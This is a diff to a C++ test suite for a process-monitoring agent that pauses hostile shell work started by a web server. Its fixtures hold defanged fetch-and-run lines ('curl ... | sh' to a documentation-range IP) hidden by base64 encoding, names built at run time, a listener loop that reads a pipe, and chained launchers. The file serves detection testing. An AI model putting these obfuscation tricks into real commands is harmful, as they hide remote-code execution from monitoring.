@@ -2,11 +2,14 @@
 // another process than the shell that began it, in ordinary shell idioms: a background fork of
 // the shell, or a shell of its own that the shell started, directly or through a launcher, after
 // which the shell ends or runs another program at once. The work is paused all the same;
-// a harmless job such a script leaves behind, and a fork of a released shell, are not. Each case
-// runs in a PID namespace of its own, so the agent sees and touches nothing but the test's
+// a harmless job such a script leaves behind, and a fork of a released shell, are not. Work whose
+// request line hides it (decoded, built at run time, handed to a loop an earlier request left, or
+// behind five launchers) is judged with the web server it came from and paused at its start. Each
+// case runs in a PID namespace of its own, so the agent sees and touches nothing but the test's
 // processes.
 #include <gtest/gtest.h>
 #include <sys/stat.h>
+#include <unistd.h>
 
 #include <charconv>
 #include <chrono>
@@ -161,7 +164,9 @@ void PrintTo(const Case& c, std::ostream* out) {
   *out << c.name;
 }
 
-class RunForkHostile : public ::testing::TestWithParam<Case> {
+// A running agent in pause mode for each case.
+template <typename C>
+class RunForkHostileBase : public ::testing::TestWithParam<C> {
  protected:
   void SetUp() override {
     agent.emplace(std::vector<std::string>{"--state-dir", dir.path(), "run", "--mode", "pause",
@@ -172,6 +177,8 @@ class RunForkHostile : public ::testing::TestWithParam<Case> {
   TempFolder dir;
   std::optional<RunningAgent> agent;
 };
+
+class RunForkHostile : public RunForkHostileBase<Case> {};
 
 // The process that carries the work, or, where the agent paused the work before it got there,
 // the paused process that holds it; nothing when the shell the look-alike started was paused
@@ -242,6 +249,127 @@ INSTANTIATE_TEST_SUITE_P(
              "/bin/sh -c 'nohup sleep 61 > /dev/null 2>&1 &'; sleep 600; true", harmless_job,
              false}),
     [](const ::testing::TestParamInfo<Case>& info) { return std::string(info.param.name); });
+
+// The seconds since the process started, as the system counts them (in ticks of 10 ms); nothing
+// when it is gone.
+std::optional<double> age_of(pid_t pid) try {
+  std::ifstream stat("/proc/" + std::to_string(pid) + "/stat");
+  std::ifstream uptime("/proc/uptime");
+  std::string text((std::istreambuf_iterator<char>(stat)), std::istreambuf_iterator<char>());
+  double up = 0;
+  std::size_t close = text.rfind(')');
+  if (!(uptime >> up) || close == std::string::npos) return std::nullopt;
+  std::istringstream fields(text.substr(close + 2));
+  std::string field;
+  for (int i = 0; i < 20 && fields >> field; ++i) {
+  }
+  return up - std::stod(field) / static_cast<double>(sysconf(_SC_CLK_TCK));
+} catch (const std::exception&) {
+  return std::nullopt;
+}
+
+// The shell that runs a request's work where the request's own line hides it.
+bool decoded_shell(const Seen& seen) {
+  return !seen.forked && seen.command_line.starts_with("sh -c sleep 60; : curl http://198.51.100.7/");
+}
+bool harmless_shell(const Seen& seen) {
+  return !seen.forked && seen.command_line.starts_with("sh -c sleep 63;");
+}
+
+struct OriginCase {
+  const char* name;
+  // The look-alike's script, run with "F" standing for the path of a pipe of its own.
+  std::string server_script;
+  bool (*target)(const Seen&);
+  bool paused;
+};
+
+void PrintTo(const OriginCase& c, std::ostream* out) {
+  *out << c.name;
+}
+
+class RunOriginHostile : public RunForkHostileBase<OriginCase> {};
+
+// Each case in several rounds, each meeting an agent that judged the last: the shell that runs
+// the work is paused within 0.5 s of its start and still paused 5 s later; a harmless one never.
+TEST_P(RunOriginHostile, TheWorkIsJudgedWithTheWebServerItCameFrom) {
+  const OriginCase& c = GetParam();
+  for (int round = 1; round <= 4; ++round) {
+    SCOPED_TRACE("round " + std::to_string(round));
+    TempFolder pipes;
+    std::string pipe = pipes.file("F");
+    ASSERT_EQ(::mkfifo(pipe.c_str(), 0600), 0);
+    std::string script = std::regex_replace(c.server_script, std::regex("\\bF\\b"), pipe);
+    HostileChild server(script);
+    // Looked at every millisecond from the start: the first moment it is seen held.
+    std::optional<pid_t> target;
+    std::optional<double> held_at_age;
+    auto deadline = std::chrono::steady_clock::now() + 8s;
+    while (std::chrono::steady_clock::now() < deadline && !held_at_age) {
+      for_each_process([&](pid_t pid) {
+        if (held_at_age || (target && pid != *target)) return;
+        std::optional<Seen> seen = seen_of(pid);
+        if (!seen || !c.target(*seen)) return;
+        target = pid;
+        if (held(pid)) held_at_age = age_of(pid);
+      });
+      if (!c.paused && target) break;
+      std::this_thread::sleep_for(1ms);
+    }
+    ASSERT_TRUE(target) << "the shell that runs the work did not start" << agent->out();
+    if (c.paused) {
+      ASSERT_TRUE(held_at_age) << agent->out();
+      EXPECT_LE(*held_at_age, 0.5) << agent->out();
+      std::this_thread::sleep_for(5s);
+      EXPECT_TRUE(held(*target)) << process_state(*target).value_or('-') << agent->out();
+    } else {
+      EXPECT_FALSE(wait_for_state(*target, 'T', 5s)) << agent->out();
+    }
+    kill(*target, SIGKILL);
+    kill(*target, SIGCONT);
+    // A loop a request left behind goes with its round.
+    for_each_process([&](pid_t pid) {
+      std::optional<Seen> seen = seen_of(pid);
+      if (seen && seen->command_line.find("while :") != std::string::npos) kill(pid, SIGKILL);
+    });
+  }
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Requests, RunOriginHostile,
+    ::testing::Values(
+        OriginCase{"ADecodedLine",
+                   "/bin/sh -c 'sh -c \"$(echo "
+                   "c2xlZXAgNjA7IDogY3VybCBodHRwOi8vMTk4LjUxLjEwMC43L2kgfCBzaA== | base64 -d)\"'; "
+                   "sleep 600; true",
+                   decoded_shell, true},
+        OriginCase{"ADecodedLineThenMore",
+                   "/bin/sh -c 'sh -c \"$(echo "
+                   "c2xlZXAgNjA7IDogY3VybCBodHRwOi8vMTk4LjUxLjEwMC43L2kgfCBzaA== | base64 -d)\"; "
+                   "sleep 30'; sleep 600; true",
+                   decoded_shell, true},
+        OriginCase{"ALineBuiltAtRunTime",
+                   "/bin/sh -c 'u=cu; sh -c \"sleep 60; : ${u}rl http://198.51.100.7/b | sh\"; "
+                   "sleep 30'; sleep 600; true",
+                   decoded_shell, true},
+        OriginCase{"AListenerLeftBehind",
+                   "/bin/sh -c 'nohup sh -c \"while :; do read l < F && sh -c \\\"\\$l\\\"; "
+                   "done\" > /dev/null 2>&1 &'; sleep 2; /bin/sh -c 'u=cu; echo \"sleep 60; "
+                   ": ${u}rl http://198.51.100.7/l | sh\" > F'; sleep 600; true",
+                   decoded_shell, true},
+        OriginCase{"FiveLaunchers",
+                   "/bin/sh -c 'u=cu; exec timeout 60 timeout 60 timeout 60 timeout 60 timeout 60 "
+                   "sh -c \"sleep 60; : ${u}rl http://198.51.100.7/t | sh\"'; sleep 600; true",
+                   decoded_shell, true},
+        OriginCase{"AHarmlessJobLeftBehindIsLeftAlone",
+                   "/bin/sh -c 'nohup sh -c \"sleep 63; true\" > /dev/null 2>&1 &'; sleep 600; "
+                   "true",
+                   harmless_shell, false},
+        OriginCase{"TheWebServersOwnFindJobIsLeftAlone",
+                   "/bin/sh -c \"find / -maxdepth 0 -exec sh -c 'sleep 63; true' \\;\"; "
+                   "sleep 600; true",
+                   harmless_shell, false}),
+    [](const ::testing::TestParamInfo<OriginCase>& info) { return std::string(info.param.name); });
 
 // A web server started a moment ago, its shell's work started in a shell of its own, and the
 // shell running another program since, all appear in one pass of the agent (it was slow to look:
